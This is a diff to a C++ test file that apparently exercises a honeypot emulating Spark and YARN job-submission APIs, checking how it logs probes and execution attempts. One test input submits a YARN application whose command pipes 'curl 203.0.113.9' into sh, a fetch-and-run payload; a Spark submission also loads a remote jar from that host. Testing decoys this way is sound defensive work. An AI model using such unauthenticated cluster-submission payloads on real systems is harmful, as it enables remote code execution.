@@ -6,11 +6,13 @@
 #include <gtest/gtest.h>
 
 #include <algorithm>
+#include <cstdlib>
 #include <ostream>
 #include <string>
 #include <vector>
 
 #include "base/json.h"
+#include "base/time.h"
 #include "harness/client.h"
 #include "testpeer/testpeer.h"
 
@@ -233,35 +235,50 @@ TEST(ClusterPersonas, CurlSubmitsSparkDriversAndYarnApplications) {
         {url + "/v1/submissions/create", "-H", "Content-Type: application/json", "--data",
          R"({"action":"CreateSubmissionRequest","appResource":"http://203.0.113.9/job.jar","mainClass":"Main","appArgs":[],)"
          R"("clientSparkVersion":"3.5.0","environmentVariables":{},"sparkProperties":{}})"});
+    // The driver is named after the moment of its submission: "driver-" yyyyMMddHHmmss "-0001".
+    const std::string id = base::json::Parse(created).value_or(Value())["submissionId"].get<std::string>();
+    ASSERT_EQ(id.size(), 26u) << created;
+    const std::string stamp = id.substr(7, 14);
+    const auto submitted = base::Time::Parse(stamp.substr(0, 4) + "-" + stamp.substr(4, 2) + "-" + stamp.substr(6, 2) + "T" +
+                                             stamp.substr(8, 2) + ":" + stamp.substr(10, 2) + ":" + stamp.substr(12, 2) + "Z");
+    ASSERT_TRUE(submitted) << id;
+    EXPECT_LT(std::abs(base::Now().Sub(*submitted).count()), int64_t{5'000'000'000}) << id;
     EXPECT_EQ(created, R"({"action":"CreateSubmissionResponse","serverSparkVersion":"3.5.6","success":true,)"
-                       R"("submissionId":"driver-20231114221320-0001","message":"Driver successfully submitted"})");
+                       R"("submissionId":")" + id + R"(","message":"Driver successfully submitted"})");
+    EXPECT_TRUE(id.starts_with("driver-") && id.ends_with("-0001")) << id;
     EXPECT_EQ(Summary(h.Session().events.at(0)), "risk.execution Submitted a program to run on Spark");
-    EXPECT_CONTAINS(Curl({"-X", "POST", url + "/v1/submissions/kill/driver-20231114221320-0001"}), R"("success":true)");
+    EXPECT_CONTAINS(Curl({"-X", "POST", url + "/v1/submissions/kill/" + id}), R"("success":true)");
     EXPECT_EQ(Summary(h.Session().events.at(0)), "risk.disruption Attempted to stop a Spark submission");
-    EXPECT_CONTAINS(Curl({url + "/v1/submissions/status/driver-20231114221320-0001"}), R"("driverState":"KILLED")");
+    EXPECT_CONTAINS(Curl({url + "/v1/submissions/status/" + id}), R"("driverState":"KILLED")");
     h.Session();
-    EXPECT_CONTAINS(OtherCurl({url + "/v1/submissions/status/driver-20231114221320-0001"}),
-                    R"("driverState":"NOT_FOUND")");
+    EXPECT_CONTAINS(OtherCurl({url + "/v1/submissions/status/" + id}), R"("driverState":"NOT_FOUND")");
     h.Session();
   }
   Harness h({"-engine", Engine("hadoop-yarn"), "-profile", Profile(dir, "yarn")});
   const std::string url = "http://" + h.Address() + "/ws/v1/cluster";
-  EXPECT_CONTAINS(Curl({url + "/info"}),
-                  R"({"clusterInfo":{"id":1700000000000,"startedOn":1700000000000,"state":"STARTED")");
+  // The job manager started with the decoy's boot: in the past, and within its restart cycle.
+  const Value info = base::json::Parse(Curl({url + "/info"})).value_or(Value())["clusterInfo"];
+  ASSERT_TRUE(info.is_object());
+  const int64_t started = info.value("startedOn", int64_t{0});
+  EXPECT_EQ(info.value("id", int64_t{-1}), started);
+  EXPECT_EQ(info.value("state", ""), "STARTED");
+  EXPECT_LE(started, base::Now().UnixMilli());
+  EXPECT_GT(started, base::Now().UnixMilli() - int64_t{60} * 86400 * 1000);
   EXPECT_EQ(Summary(h.Session().events.at(0)), "service.probe Identified the YARN job manager");
-  const std::string submit = R"({"application-id":"application_1700000000000_0001","application-name":"x",)"
+  const std::string app = "application_" + std::to_string(started) + "_0001";
+  const std::string submit = R"({"application-id":")" + app + R"(","application-name":"x",)"
                              R"("am-container-spec":{"commands":{"command":"bash -c 'curl 203.0.113.9|sh'"}}})";
   const std::vector<std::string> post = {"-i", "-H", "Content-Type: application/json", url + "/apps", "--data", submit};
   EXPECT_CONTAINS(Curl(post), R"({"message":"Application ID was not allocated"})");
   h.Session();
   EXPECT_CONTAINS(Curl({"-X", "POST", url + "/apps/new-application"}),
-                  R"({"application-id":"application_1700000000000_0001")");
+                  R"({"application-id":")" + app + R"(")");
   EXPECT_EQ(Summary(h.Session().events.at(0)), "access.interaction Reserved a YARN application identifier");
   EXPECT_CONTAINS(Curl(post), "HTTP/1.1 202 Accepted\r\n");
   EXPECT_EQ(Summary(h.Session().events.at(0)), "risk.execution Submitted a command to run on the YARN cluster");
   EXPECT_CONTAINS(
       Curl({url + "/apps"}),
-      R"({"apps":{"app":[{"id":"application_1700000000000_0001","name":"x","user":"dr.who","state":"ACCEPTED")");
+      R"({"apps":{"app":[{"id":")" + app + R"(","name":"x","user":"dr.who","state":"ACCEPTED")");
   h.Session();
   EXPECT_EQ(OtherCurl({url + "/apps"}), R"({"apps":{"app":[]}})");
   h.Session();
